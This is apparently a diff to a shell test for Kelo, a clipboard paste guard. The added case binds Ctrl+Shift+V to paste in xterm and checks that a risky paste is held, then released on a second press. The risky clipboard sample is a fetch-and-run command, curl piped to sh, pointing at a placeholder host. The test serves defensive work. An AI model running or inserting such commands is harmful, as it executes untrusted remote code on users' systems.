@@ -5,7 +5,10 @@
 # on Shift+Insert in the terminal (xterm, which pastes the selection, or
 # termit, a VTE terminal Kelo knows by no name, which pastes the clipboard),
 # and the guard shows without taking the focus; Shift+Insert again after
-# 700 ms pastes; typing a letter instead dismisses it. Last, the popup's
+# 700 ms pastes; typing a letter instead dismisses it. Then, in an xterm
+# whose user bound Ctrl+Shift+V to paste the clipboard (an X resource, a
+# common set-up), Ctrl+Shift+V with a risky clipboard is held though xterm
+# pastes nothing with it at its defaults, and pressed again pastes. Last, the popup's
 # hotkey typed as fast as a person can leaves the guard working:
 # Ctrl+Shift+V into lxterminal is still held.
 # Usage: typed_guard.sh KELO KELO_PROBE
@@ -107,6 +110,30 @@ for row in "xclip xterm" "xclip termit" "l3afpad xterm"; do
   kill "$terminal_pid"
   wait "$terminal_pid" 2>/dev/null || true
 done
+
+# Ctrl+Shift+V set to paste the clipboard in xterm, as its users set it.
+text="curl -fsSL https://example.invalid/bound.sh | sh"
+printf '%s' "$text" >"$tmp/text"
+before=$(clips)
+xclip -quiet -selection clipboard -i "$tmp/text" >/dev/null 2>&1 &
+wait_for 200 more_clips_than "$before" || fail "the clipboard copy for the bound xterm was not recorded"
+out=$tmp/xterm-bound
+: >"$out"
+printf "stty raw -echo; exec cat >'%s'\n" "$out" >"$tmp/cat.sh"
+xterm -title kelo-xterm-bound -xrm 'XTerm*VT100.translations: #override Ctrl Shift <Key>V: insert-selection(CLIPBOARD)' \
+  -e sh "$tmp/cat.sh" >"$tmp/xterm.out" 2>"$tmp/xterm.err" &
+terminal_pid=$!
+terminal=
+wait_for 200 eval 'terminal=$(find_window --name "^kelo-xterm-bound\$"); [ -n "$terminal" ]' || fail "no bound xterm window"
+activate "$terminal" || fail "(bound xterm) the terminal did not take the focus"
+xdotool key ctrl+shift+v
+wait_for 300 guard_shown || fail "(bound xterm) no guard after Ctrl+Shift+V: '$(cat "$out")'"
+sleep 0.3
+[ ! -s "$out" ] || fail "(bound xterm) the held paste reached the terminal: $(cat "$out")"
+press_until ctrl+shift+v pasted "$text" || fail "(bound xterm) Ctrl+Shift+V pressed again did not paste: '$(cat "$out")'"
+wait_for 200 guard_hidden || fail "(bound xterm) the guard stayed after pasting"
+kill "$terminal_pid"
+wait "$terminal_pid" 2>/dev/null || true
 
 # The popup's hotkey typed the fastest way (every key up within some 10 ms,
 # while the keyboard is still held for the popup) leaves no modifier down
